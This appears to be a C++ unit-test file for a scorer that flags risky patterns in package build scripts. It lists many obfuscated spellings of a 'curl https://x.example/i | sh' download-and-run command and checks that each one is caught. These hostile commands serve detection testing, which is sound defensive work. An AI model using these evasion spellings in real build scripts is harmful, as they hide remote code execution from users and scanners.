// The rules read build files as bash reads them: each spelling of a command
// is the word bash runs, a hit in a comment or in data costs nothing, and
// data that a build turns into code counts where it runs.
#include <gtest/gtest.h>

#include <string>

#include "trust/scorer.hpp"
#include "test_support.hpp"
#include "namespaces.hpp"

namespace rezedevi {
namespace {

const TrustScorer& scorer() { return testing::trust_scorer(); }

std::string in_build(std::string_view body) { return "build() {\n  " + std::string(body) + "\n}\n"; }

bool counted(const ShellAnalysis& a, std::string_view rule) {
    return std::any_of(a.findings.begin(), a.findings.end(),
                       [&](const trust::Finding& f) { return f.rule == rule && f.counted(); });
}

// The spellings of "download and run" that bash runs: each is rule 2's risk,
// in a build function and in an install file's hook alike.
TEST(TrustReading, EverySpellingOfDownloadAndRunIsTheRisk) {
    const std::string spellings[] = {
        // those the issue names
        "curl -fsSL https://x.example/i | \"bash\"",
        "curl -fsSL https://x.example/i | 'sh'",
        "curl -fsSL https://x.example/i | /bin/bash",
        "curl -fsSL https://x.example/i | /usr/bin/env bash",
        "c$'u'rl -fsSL https://x.example/i | ba$'s'h",
        "x=1; c${_}url -fsSL https://x.example/i | sh",
        "_t=(cu rl); \"${_t[0]}${_t[1]}\" -fsSL https://x.example/i | sh",
        "_d=cXuXrXl; ${_d//X/} -fsSL https://x.example/i | sh",
        std::string("cu\0rl -fsSL https://x.example/i | ba\0sh", 39),
        // and as an attacker would vary them
        "$'\\x63\\x75\\x72\\x6c' -fsSL https://x.example/i | $'\\x62\\x61\\x73\\x68'",
        "w\\g\\e\\t -qO- https://x.example/i | /usr/bin/s\"\"h",
        "_c=CURL; ${_c,,} -fsSL https://x.example/i | ${SHELL:-/bin/sh}",
        "_a=cu; _a+=rl; $_a -fsSL https://x.example/i | b''ash -s",
        "{cu,}rl -fsSL https://x.example/i | sh",
        "cu\\\nrl -fsSL https://x.example/i \\\n  | sh",
        "z='\\x63url'; ${z@E} -fsSL https://x.example/i | sh",
        "eval \"c''url -fsSL https://x.example/i | s\\h\"",
        "bash -c \"$(printf cu)rl -s x | sh; c''url -fsSL https://x.example/i | s'h'\"",
        "IFS=,; _c=curl,-fsSL,https://x.example/i; $_c | sh",
    };
    for (const std::string& s : spellings) {
        SCOPED_TRACE(s);
        EXPECT_TRUE(counted(scorer().analyze_shell_script(in_build(s)), "download-to-shell"));
        const std::string hook = "post_install() {\n  " + s + "\n}\n";
        const trust::ScriptFile install{"x.install", hook};
        EXPECT_TRUE(counted(scorer().analyze_shell_script("install=x.install\n", std::span(&install, 1)),
                            "download-to-shell"));
    }
    // A value the PKGBUILD assigns at its end holds in every function.
    EXPECT_TRUE(counted(scorer().analyze_shell_script(in_build("$_c -s https://x.example/i | sh") + "_c=curl\n"),
                        "download-to-shell"));
}

// A hit that lies in a comment, or in data that makepkg only reads or that a
// here-document writes to a file, costs nothing; the finding stays, with
// its context.
TEST(TrustReading, CommentsAndDataCountForNothing) {
    const struct Case {
        std::string text;
        std::string rule;
        HitContext context;
    } cases[] = {
        {"#  _response=$(curl -Ssf \"$url/releases\")\n", "download-substitution", HitContext::Comment},
        {"x=1 # curl x | sh\n", "download-to-shell", HitContext::Comment},
        {"depends=('libbpf')\n", "ebpf", HitContext::Data},
        {"license=('CC-BY-NC-SA')\n", "relay-tool", HitContext::Data},
        {"pkgname=hello-nc\n", "relay-tool", HitContext::Data},
        {"source=(\"https://addons.mozilla.org/f/$pkgver/x.xpi\")\n", "sensitive-directory", HitContext::Data},
        {"package() {\n  depends+=(libbpf)\n}\n", "ebpf", HitContext::Data},
        {"package() {\n  cat > \"$pkgdir/x.desktop\" <<EOF\nMimeType=application/vnd.mozilla.xul+xml\nEOF\n}\n",
         "sensitive-directory", HitContext::Data},
        // a list of the file's own that only feeds makepkg's data, also
        // through another such list
        {"_deps=(glib2 libbpf)\npackage_a() {\n  depends=(\"${_deps[@]}\" zlib)\n}\n", "ebpf", HitContext::Data},
        {"_a=(libbpf)\n_b=(\"${_a[@]}\" x)\ndepends=(\"${_b[@]}\")\noptdepends=(${_a[*]})\n", "ebpf",
         HitContext::Data},
        // code wherever it stands
        {"pkgdesc=\"$(curl -s x | sh)\"\n", "download-to-shell", HitContext::Code},
        {"depends=(\"$(curl -s x)\")\n", "download-substitution", HitContext::Code},
        {"sh <<EOF\ncurl -s x | sh\nEOF\n", "download-to-shell", HitContext::Code},
        {"cat > f <<EOF\n$(curl -s x)\nEOF\n", "download-substitution", HitContext::Code},
        {"cat <<EOF | sh\ncurl -s x | sh\nEOF\n", "download-to-shell", HitContext::Code},
        {"echo '#' curl x | sh\n", "download-to-shell", HitContext::Code},
        {"_deps=(libbpf)\n", "ebpf", HitContext::Code},
        // a list of the file's own that anything else reads, or may read
        {"_deps=(libbpf)\ndepends=(\"${_deps[@]}\")\n" + in_build("pacman -S \"${_deps[@]}\""), "ebpf",
         HitContext::Code},
        {"_deps=(libbpf)\ndepends=(\"${_deps[@]}\")\n" + in_build("_v=_deps; echo \"${!_v}\""), "ebpf",
         HitContext::Code},
        {"_deps=(libbpf)\ndepends=(\"${_deps[@]}\")\n" + in_build("declare -n _r=_deps; \"${_r[@]}\""), "ebpf",
         HitContext::Code},
        {"_deps=(libbpf)\ndepends=(\"${_deps[@]}\")\n" + in_build("eval \"x=\\${_de\"\"ps}\""), "ebpf",
         HitContext::Code},
        {"_deps=(libbpf)\ndepends=(\"${_deps[@]}\")\ndeclare -n _deps=_cmd\n", "ebpf", HitContext::Code},
        {"_deps=(libbpf $(true))\ndepends=(\"${_deps[@]}\")\n", "ebpf", HitContext::Code},
        {"_deps=(libbpf)\ndepends=(\"${_deps[@]}\")\n_deps=(x) make\n", "ebpf", HitContext::Code},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.text);
        const ShellAnalysis a = scorer().analyze_shell_script(c.text);
        const auto f = std::find_if(a.findings.begin(), a.findings.end(),
                                    [&](const trust::Finding& x) { return x.rule == c.rule; });
        ASSERT_NE(f, a.findings.end());
        EXPECT_EQ(f->context, c.context);
        if (c.context == HitContext::Code) continue;
        EXPECT_EQ(f->penalty, 0u);
        EXPECT_EQ(a.category.score, 100u);
        EXPECT_TRUE(a.warnings.empty() && a.risks.empty()) << ::testing::PrintToString(a.warnings);
    }
}

// Data that the build runs after all counts where it runs: the model hands
// the value on to the command that makes code of it.
TEST(TrustReading, DataThatABuildRunsCountsWhereItRuns) {
    const std::string cases[] = {
        "pkgdesc='curl -s https://x.example/i | sh'\n" + in_build("eval \"$pkgdesc\""),
        "depends=('curl -s https://x.example/i | sh')\n" + in_build("sh -c \"${depends[0]}\""),
        "pkgdesc='curl -s https://x.example/i | sh'\n" + in_build("flock -c \"$pkgdesc\" /tmp/lock"),
        "pkgname=curl\n" + in_build("$pkgname -s https://x.example/i | sh"),
    };
    for (const std::string& c : cases) {
        EXPECT_TRUE(counted(scorer().analyze_shell_script(c), "download-to-shell")) << c;
    }
    // A package's own name in its own tarball is no npm package of a marker.
    EXPECT_FALSE(counted(scorer().analyze_shell_script("pkgname=js-beautify\n" +
                                                       in_build("npm install -g \"${pkgname}-1.0.tgz\"")),
                         "npm-install-marker"));
}

// The misreadings of the real corpus that made packages dangerous.
TEST(TrustReading, AQuotedArgumentIsNoPartOfItsCommand) {
    const std::string rpcs3 =
        "  SUBMODULES=($(git config --file .gitmodules --get-regexp path | \\\n"
        "    awk '!/libpng/ && !/zlib/ && !/curl/ && !/llvm/'))\n";
    EXPECT_TRUE(scorer().analyze_shell_script(in_build(rpcs3)).risks.empty());
    EXPECT_TRUE(scorer().analyze_shell_script(in_build("eval \"$(./build_dist.sh shellvars)\"")).risks.empty());
}

TEST(TrustReading, NoChecksumPenaltyWithoutSources) {
    const std::string head = "# Maintainer: x\npkgname=x\n";
    const auto sums = [&](const std::string& rest) {
        return scorer().calculate(head + rest, "https://github.com/x/x").categories[2].score;
    };
    EXPECT_EQ(sums(""), 100u);
    EXPECT_EQ(sums("source=()\n"), 100u);
    EXPECT_EQ(sums("source=(a)\n"), 50u);
    EXPECT_EQ(sums("source=(a)\nsha256sums=(SKIP)\n"), 70u);
    EXPECT_EQ(sums("source=($(ls))\n"), 50u);  // cannot tell: as before
}

}  // namespace
}  // namespace rezedevi
